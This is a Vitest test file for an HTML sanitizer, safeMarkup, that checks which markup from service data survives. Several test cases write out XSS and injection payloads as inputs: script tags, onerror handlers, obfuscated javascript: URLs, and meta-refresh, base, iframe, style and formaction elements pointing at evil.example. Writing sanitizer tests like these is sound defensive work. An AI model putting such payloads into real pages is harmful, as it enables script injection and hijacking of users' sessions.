import { describe, expect, it } from 'vitest';
import { safeMarkup } from './safemarkup';
import type { SafeMarkupOptions } from '../../runtime';

function shown(markup: string, options?: SafeMarkupOptions): string {
  const holder = document.createElement('div');
  holder.append(safeMarkup(markup, document, options));
  return holder.innerHTML;
}

const ENROLLMENT_FORM =
  '<form method="post" action="https://members.plan.example/Enrollment.aspx"><input type="hidden" name="src" value="mobile">' +
  '<p>Continue to the portal.</p><button type="submit">Continue</button></form>';

describe('markup from service data', () => {
  it('keeps the ordinary markup of the terms, links and their classes included', () => {
    const terms = '<h3>Terms</h3><p>Read <a href="https://plan.example/terms" class="enrollmentModule">more</a>.</p><ul><li>one</li></ul>';
    expect(shown(terms)).toBe(terms);
  });

  it('keeps an entry view to read, without the button that nothing would serve', () => {
    const view = '<div class="entryView"><h2>Welcome</h2><p>Check your data.</p><button type="button" class="entryViewContinue">Continue</button></div>';
    expect(shown(view)).toBe('<div class="entryView"><h2>Welcome</h2><p>Check your data.</p></div>');
  });

  it('keeps a form and its controls where the markup is meant as a form', () => {
    expect(shown(ENROLLMENT_FORM, { forms: true })).toBe(ENROLLMENT_FORM);
  });

  it.each<[string, string, string]>([
    ['a script element', '<p>a</p><script>window.hacked = 1</script>', '<p>a</p>'],
    ['an event handler attribute', '<img src="x.png" onerror="window.hacked = 1">', '<img src="x.png">'],
    ['a javascript: address', '<a href="javascript:window.hacked = 1">tap</a>', '<a>tap</a>'],
    ['an obfuscated javascript: address', '<a href="  JaVaScRiPt:window.hacked = 1">tap</a>', '<a>tap</a>'],
    ['a refresh that moves the app', '<p>x</p><meta http-equiv="refresh" content="0;url=https://evil.example/">', '<p>x</p>'],
    ['a base address for every link', '<p>x</p><base href="https://evil.example/">', '<p>x</p>'],
    ['an embedded frame', '<iframe src="https://evil.example/"></iframe><p>b</p>', '<p>b</p>'],
    ['an object and an embed', '<p>b</p><object data="https://evil.example/x"></object><embed src="https://evil.example/y">', '<p>b</p>'],
    ['a style sheet from another origin', '<p>b</p><link rel="stylesheet" href="https://evil.example/x.css">', '<p>b</p>'],
    ['a style element', '<p>b</p><style>@import url(https://evil.example/y.css); body { display: none }</style>', '<p>b</p>'],
    ['a style attribute', '<p style="position: fixed; inset: 0; background: url(https://evil.example/z.png)">b</p>', '<p>b</p>'],
    ['a drawing with a script', '<svg><script>window.hacked = 1</script></svg><p>c</p>', '<p>c</p>'],
    ['a Knockout binding and other data hooks', '<div data-bind="click: steal" data-core-action="Home" data-role="page">d</div>', '<div>d</div>'],
    ['a control that submits a form of the app', '<form><button form="changePasswordForm" formaction="https://evil.example/">b</button></form>', '<form><button>b</button></form>'],
    ['a javascript: form action', '<form action="javascript:window.hacked = 1"><button>b</button></form>', '<form><button>b</button></form>'],
  ])('drops %s', (_case, markup, kept) => {
    expect(shown(markup, { forms: true })).toBe(kept);
    // Text to read keeps no form, and so no button that a form would serve.
    expect(shown(markup)).toBe(kept.replace(/<\/?form>|<button>b<\/button>/g, ''));
  });

  it.each<[string, string, string]>([
    ['a form', ENROLLMENT_FORM, '<p>Continue to the portal.</p>'],
    ['text fields and choices', '<p>Name <input name="n"></p><select name="s"><option>1</option></select><textarea>t</textarea>', '<p>Name </p>1t'],
  ])('keeps no %s in text to read', (_case, markup, kept) => {
    expect(shown(markup)).toBe(kept);
  });

  it.each<[string, string, string]>([
    ['a button of text to read', '<p>Welcome</p><button>Continue</button>', '<p>Welcome</p>'],
    ['a plain button of a form', '<form><button type="button">Check</button><input type="BUTTON" value="Check"><button>Send</button></form>', '<form><button>Send</button></form>'],
    ['a control outside the form', '<button>Continue</button><input name="q"><form><input type="hidden" name="src" value="m"></form>', '<form><input type="hidden" name="src" value="m"></form>'],
  ])('leaves out %s, which nothing could serve', (_case, markup, kept) => {
    expect(shown(markup, { forms: true })).toBe(kept);
  });

  it('keeps the controls that do their work without script: sending and resetting the form', () => {
    const form = '<form><input name="n"><select name="s"><option>1</option></select><textarea name="t"></textarea><button type="reset">Clear</button><input type="submit" value="Send"></form>';
    expect(shown(form, { forms: true })).toBe(form);
  });

  it('runs nothing while it reads the markup', () => {
    const win = window as Window & { hacked?: number };
    delete win.hacked;
    shown('<img src="missing.png" onerror="window.hacked = 1"><script>window.hacked = 2</script>', { forms: true });
    expect(win.hacked).toBeUndefined();
  });
});
